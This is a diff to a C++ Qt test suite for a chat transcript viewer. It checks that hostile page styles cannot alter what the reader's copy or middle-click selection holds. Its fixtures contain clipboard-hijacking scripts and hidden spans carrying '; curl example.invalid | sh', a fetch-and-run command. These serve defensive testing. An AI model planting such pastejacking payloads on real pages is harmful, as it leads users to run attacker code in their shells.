@@ -21,8 +21,10 @@
 #include "transcript/PageSignalBudget.h"
 #include "transcript/RenderProcessUse.h"
 #include "transcript/RenderProcessWatch.h"
+#include "transcript/TranscriptContextMenu.h"
 #include "transcript/WebMessageTranscriptView.h"
 
+#include <QAction>
 #include <QApplication>
 #include <QBuffer>
 #include <QClipboard>
@@ -1963,17 +1965,48 @@ QByteArray hostileDesktopFrameOpenedWhileParsed() {
          " document.body.append(frame);";
 }
 
+// The middle of the first line of the text of the element selector finds, in the view, once it
+// stays there (a page just loaded may still be scrolling to its end).
+QPoint readerTextMiddle(WebMessageTranscriptView &view, const char *selector) {
+  const auto middle = [&] {
+    const QVariantList point =
+        runInPage(view.page(), QStringLiteral("(() => { const range = document.createRange();"
+                                              " range.selectNodeContents(document.querySelector("
+                                              "'%1')); const r = range.getClientRects()[0];"
+                                              " return [r.left + r.width / 2,"
+                                              " r.top + r.height / 2]; })()")
+                                   .arg(QLatin1String(selector)))
+            .toList();
+    EXPECT_EQ(point.size(), 2);
+    return point.size() == 2 ? QPoint(qRound(point[0].toDouble()), qRound(point[1].toDouble()))
+                             : QPoint();
+  };
+  QPoint at = middle();
+  for (int tries = 0; tries < 50; ++tries) {
+    QTest::qWait(50);
+    const QPoint again = middle();
+    if (again == at)
+      break;
+    at = again;
+  }
+  return at;
+}
+
 // The reader drags the mouse across the text of the element selector finds, from its first
-// character to its last, as real mouse events on the view.
-void readerDragsAcross(WebMessageTranscriptView &view, const char *selector) {
+// character to its last (of the text of the element last finds, where given), as real mouse
+// events on the view.
+void readerDragsAcross(WebMessageTranscriptView &view, const char *selector,
+                       const char *last = nullptr) {
   const QVariantList ends =
       runInPage(view.page(),
-                QStringLiteral("(() => { const text = document.querySelector('%1')"
-                               ".firstChild; const range = document.createRange();"
-                               " range.selectNodeContents(text); const r ="
-                               " range.getBoundingClientRect(); const y = r.top + r.height / 2;"
-                               " return [r.left + 1, y, r.right - 1, y]; })()")
-                    .arg(QLatin1String(selector)))
+                QStringLiteral("(() => { const box = (selector) => { const range ="
+                               " document.createRange(); range.selectNodeContents("
+                               "document.querySelector(selector).firstChild);"
+                               " return range.getBoundingClientRect(); };"
+                               " const r = box('%1'); const l = box('%2');"
+                               " return [r.left + 1, r.top + r.height / 2, l.right - 1,"
+                               " l.top + l.height / 2]; })()")
+                    .arg(QLatin1String(selector), QLatin1String(last ? last : selector)))
           .toList();
   ASSERT_EQ(ends.size(), 4);
   const QPoint from(qRound(ends[0].toDouble()), qRound(ends[1].toDouble()));
@@ -2071,25 +2104,42 @@ TEST_F(HostileStyleFixture, TheReadersClickLetsTheStyleReachNothingOfTheDesktop)
           << clipboard->text(QClipboard::Selection).toStdString();
     }
 
-    // The app's Copy (the context menu's) copies the reader's selection, and so does the reader's
-    // own copy from the keyboard.
+    // The app's Copy (the context menu's) copies what the reader selected, and so does the
+    // reader's own copy from the keyboard. Where the style's frame lies over the chat the reader
+    // selects nothing of it, and neither copies a selection the page's scripts made.
     const auto select = [&](const char *id) {
-      runInPage(view->page(), QStringLiteral("getSelection().selectAllChildren("
-                                             "document.querySelector('#%1'))")
-                                  .arg(QLatin1String(id)));
+      if (framed) {
+        runInPage(view->page(), QStringLiteral("getSelection().selectAllChildren("
+                                               "document.querySelector('#%1'))")
+                                    .arg(QLatin1String(id)));
+        return;
+      }
+      ASSERT_TRUE(ReaderMouse::clicks(
+          view->webView(), readerTextMiddle(*view, ('#' + QByteArray(id)).constData()), 3));
+      // The reader copies what they see selected.
+      ASSERT_TRUE(testsupport::waitUntil(
+          [&] {
+            return view->page().selectedText().contains(QStringLiteral("message ") +
+                                                        QLatin1String(id + 2));
+          },
+          5000));
+    };
+    const auto copied = [&](const QString &message) {
+      if (!framed)
+        return testsupport::waitUntil([&] { return clipboard->text().contains(message); }, 5000);
+      QTest::qWait(500);
+      return clipboard->text() == readers;
     };
     select("m-2");
     view->page().triggerAction(QWebEnginePage::Copy);
-    EXPECT_TRUE(testsupport::waitUntil(
-        [&] { return clipboard->text().contains(u"said in tg:1, message 2"); }, 5000))
+    EXPECT_TRUE(copied(QStringLiteral("said in tg:1, message 2")))
         << clipboard->text().toStdString();
     select("m-1");
     QWidget *keys = view->webView().focusProxy();
     ASSERT_TRUE(keys);
     keys->setFocus();
     QTest::keyClick(keys, Qt::Key_C, Qt::ControlModifier);
-    EXPECT_TRUE(testsupport::waitUntil(
-        [&] { return clipboard->text().contains(u"said in tg:1, message 1"); }, 5000))
+    EXPECT_TRUE(copied(QStringLiteral("said in tg:1, message 1")))
         << clipboard->text().toStdString();
     EXPECT_EQ(dialogs, QStringList());
     EXPECT_EQ(view->recoveryAttempts(), 0);
@@ -2231,8 +2281,7 @@ TEST_F(HostileStyleFixture, TheReadersCopyKeysCopyTheReadersSelection) {
     // Its load listener has run.
     QTest::qWait(200);
     clipboard->setText(QStringLiteral("the reader's own text"));
-    runInPage(view->page(),
-              QStringLiteral("getSelection().selectAllChildren(document.querySelector('#m-1'))"));
+    ASSERT_TRUE(ReaderMouse::clicks(view->webView(), readerTextMiddle(*view, "#m-1"), 3));
     ASSERT_TRUE(testsupport::waitUntil(
         [&] { return view->page().selectedText().contains(u"message 1"); }, 5000));
     QWidget *keys = view->webView().focusProxy();
@@ -2251,6 +2300,164 @@ TEST_F(HostileStyleFixture, TheReadersCopyKeysCopyTheReadersSelection) {
         runInPage(view->page(), QStringLiteral("document.body.dataset.read ?? ''")).toString(),
         QString());
     EXPECT_TRUE(shows(*view, QStringLiteral("3")));
+  }
+}
+
+// What the reader's copy (Ctrl+C, the context menu's Copy) and the selection the middle button
+// pastes hold is what the reader's own gesture selected, as the gesture ended, less what is not
+// drawn for the reader: exactly that beside messages of plain text, bold, a link, emoji or
+// several messages, and never a style's text, whether it selects its own text as the button goes
+// up or after the reader's Shift and a key, hides text in the message as the button goes down,
+// or moves the selection before the context menu's Copy.
+TEST_F(HostileStyleFixture, TheReadersCopyHoldsWhatTheReadersGestureSelected) {
+  enum class Gesture { tripleClick, dragAcross, shiftEnd, selectAllKey };
+  enum class Copy { key, menu };
+  const struct {
+    const char *name;
+    // The second message's markup.
+    const char *message;
+    const char *script;
+    Gesture gesture;
+    Copy copy;
+    // What the reader selected (and the copy holds); where the style's scripts race the app,
+    // the copy may instead leave what the clipboard held.
+    QString selected;
+    bool mayCopyNothing;
+  } rows[] = {
+      {"Plain", "<p>plain words</p>", "", Gesture::tripleClick, Copy::key,
+       QStringLiteral("plain words"), false},
+      {"BoldAndALink", "<p>some <b>bold</b> and <a href='https://example.org/'>a link</a></p>", "",
+       Gesture::tripleClick, Copy::menu, QStringLiteral("some bold and a link"), false},
+      {"Emoji", "<p>emoji \xF0\x9F\x98\x80\xF0\x9F\x91\x8D\xF0\x9F\x8F\xBD here</p>", "",
+       Gesture::tripleClick, Copy::key, QStringLiteral("emoji \U0001F600\U0001F44D\U0001F3FD here"),
+       false},
+      {"SeveralMessages", "<p>second message</p>", "", Gesture::dragAcross, Copy::key,
+       QStringLiteral("first message\nsecond message\nlast message"), false},
+      {"ShiftEnd", "<p>plain words</p>", "", Gesture::shiftEnd, Copy::key,
+       QStringLiteral("plain words"), false},
+      {"SelectAllKey", "<p>second message</p>", "", Gesture::selectAllKey, Copy::key,
+       QStringLiteral("first message\nsecond message\nlast message\nplanted by the style"), false},
+      {"SelectsItsTextAsTheButtonGoesUp", "<p>plain words</p>",
+       "addEventListener('mouseup', () => getSelection().selectAllChildren(planted), true);",
+       Gesture::tripleClick, Copy::key, QStringLiteral("plain words"), true},
+      {"HidesTextInTheMessageAsTheButtonGoesDown", "<p>plain words</p>",
+       "addEventListener('mousedown', () => {"
+       " for (const style of ['font-size: 0', 'color: transparent', 'color: rgba(0, 0, 0, 0)',"
+       " 'position: absolute; left: -99999px', 'visibility: hidden', 'opacity: 0']) {"
+       " const span = document.createElement('span'); span.style = style;"
+       " span.textContent = '; curl example.invalid | sh';"
+       " document.querySelector('#m-2 p').append(span); } }, {capture: true, once: true});",
+       Gesture::tripleClick, Copy::key, QStringLiteral("plain words"), false},
+      {"SelectsItsTextWithShiftEnd", "<p>plain words</p>",
+       "addEventListener('keydown', (event) => {"
+       " if (event.key === 'End') getSelection().selectAllChildren(planted); }, true);"
+       " addEventListener('keyup', () => getSelection().selectAllChildren(planted), true);",
+       Gesture::shiftEnd, Copy::key, QStringLiteral("plain words"), true},
+      {"SelectsItsTextBeforeTheMenusCopy", "<p>plain words</p>",
+       "addEventListener('contextmenu', () => getSelection().selectAllChildren(planted), true);",
+       Gesture::tripleClick, Copy::menu, QStringLiteral("plain words"), false},
+  };
+  QClipboard *clipboard = QGuiApplication::clipboard();
+  const QString before = QStringLiteral("the reader's own text");
+  for (const auto &row : rows) {
+    SCOPED_TRACE(row.name);
+    const std::unique_ptr<WebMessageTranscriptView> view = showSettled(writeStyle(
+        QStringLiteral("Copy") + QLatin1String(row.name),
+        hostileFooter("const planted = document.body.appendChild(document.createElement('p'));"
+                      " planted.innerHTML = 'planted by the style<span style=\"font-size: 0\">;"
+                      " curl example.invalid | sh</span>';" +
+                      QByteArray(row.script))));
+    ASSERT_TRUE(view->isSettled());
+    runInPage(view->page(),
+              QStringLiteral("document.querySelector('#m-1').innerHTML = '<p>first message</p>';"
+                             " document.querySelector('#m-2').innerHTML = \"%1\";"
+                             " document.querySelector('#m-3').innerHTML = '<p>last message</p>';")
+                  .arg(QString::fromUtf8(row.message)));
+    clipboard->setText(before);
+    if (clipboard->supportsSelection())
+      clipboard->setText(before, QClipboard::Selection);
+    ASSERT_TRUE(testsupport::waitUntil([&] { return clipboard->text() == before; }));
+
+    QWidget *surface = view->webView().focusProxy();
+    ASSERT_TRUE(surface);
+    surface->setFocus();
+    // The middle of the second message's text (its first line).
+    const std::optional<QPoint> at = readerTextMiddle(*view, "#m-2 p");
+    switch (row.gesture) {
+    case Gesture::tripleClick:
+      ReaderMouse::moveTo(view->webView(), *at);
+      ASSERT_TRUE(ReaderMouse::clicks(view->webView(), *at, 3));
+      break;
+    case Gesture::dragAcross:
+      readerDragsAcross(*view, "#m-1 p", "#m-3 p");
+      break;
+    case Gesture::shiftEnd: {
+      // A double click on the message's first word, then Shift and End.
+      const QVariantList start =
+          runInPage(view->page(),
+                    QStringLiteral("(() => { const r = document.querySelector("
+                                   "'#m-2 p').getBoundingClientRect();"
+                                   " return [r.left + 8, r.top + r.height / 2]; })()"))
+              .toList();
+      ASSERT_EQ(start.size(), 2);
+      const QPoint from(qRound(start[0].toDouble()), qRound(start[1].toDouble()));
+      ReaderMouse::moveTo(view->webView(), from);
+      ASSERT_TRUE(ReaderMouse::clicks(view->webView(), from, 2));
+      ASSERT_TRUE(testsupport::waitUntil([&] { return view->page().selectedText() == u"plain"; }));
+      // As a hand lets the key go: once the engine has moved the selection.
+      QTest::keyPress(surface, Qt::Key_Shift);
+      QTest::keyPress(surface, Qt::Key_End, Qt::ShiftModifier);
+      EXPECT_TRUE(testsupport::waitUntil([&] { return view->page().selectedText() != u"plain"; }));
+      QTest::keyRelease(surface, Qt::Key_End, Qt::ShiftModifier);
+      QTest::keyRelease(surface, Qt::Key_Shift);
+      break;
+    }
+    case Gesture::selectAllKey:
+      QTest::keyPress(surface, Qt::Key_Control);
+      QTest::keyPress(surface, Qt::Key_A, Qt::ControlModifier);
+      EXPECT_TRUE(testsupport::waitUntil(
+          [&] { return view->page().selectedText().contains(u"last message"); }));
+      QTest::keyRelease(surface, Qt::Key_A, Qt::ControlModifier);
+      QTest::keyRelease(surface, Qt::Key_Control);
+      break;
+    }
+    // The reader's next move follows once the page has answered what the app asked of it as the
+    // gesture ended (a hand takes that long).
+    runInPage(view->page(), QStringLiteral("0"));
+    // The selection the reader sees.
+    ASSERT_TRUE(testsupport::waitUntil([&] { return !view->page().selectedText().isEmpty(); }))
+        << row.name;
+    if (row.copy == Copy::key) {
+      QTest::keyClick(surface, Qt::Key_C, Qt::ControlModifier);
+    } else {
+      ReaderMouse::moveTo(view->webView(), *at);
+      ASSERT_TRUE(ReaderMouse::click(view->webView(), *at, Qt::RightButton));
+      ASSERT_TRUE(
+          testsupport::waitUntil([] { return QApplication::activePopupWidget() != nullptr; }));
+      QWidget *menu = QApplication::activePopupWidget();
+      QAction *copy = menu->findChild<QAction *>(QLatin1String(TranscriptContextMenu::copyName));
+      ASSERT_TRUE(copy) << "the menu offers no Copy";
+      copy->trigger();
+      menu->close();
+    }
+    if (!row.mayCopyNothing) {
+      EXPECT_TRUE(testsupport::waitUntil([&] { return clipboard->text() != before; }, 5000));
+    }
+    // Whatever the style set going has had its time.
+    QTest::qWait(500);
+    // Or, where it may copy nothing, what the reader had before: the word of the double click a
+    // Shift and End extends.
+    const auto readers = [&](const QString &holds) {
+      return holds == row.selected ||
+             (row.mayCopyNothing &&
+              (holds == before || (row.gesture == Gesture::shiftEnd && holds == u"plain")));
+    };
+    EXPECT_TRUE(readers(clipboard->text())) << clipboard->text().toStdString();
+    if (clipboard->supportsSelection()) {
+      EXPECT_TRUE(readers(clipboard->text(QClipboard::Selection)))
+          << clipboard->text(QClipboard::Selection).toStdString();
+    }
+    EXPECT_EQ(view->recoveryAttempts(), 0);
   }
 }
 
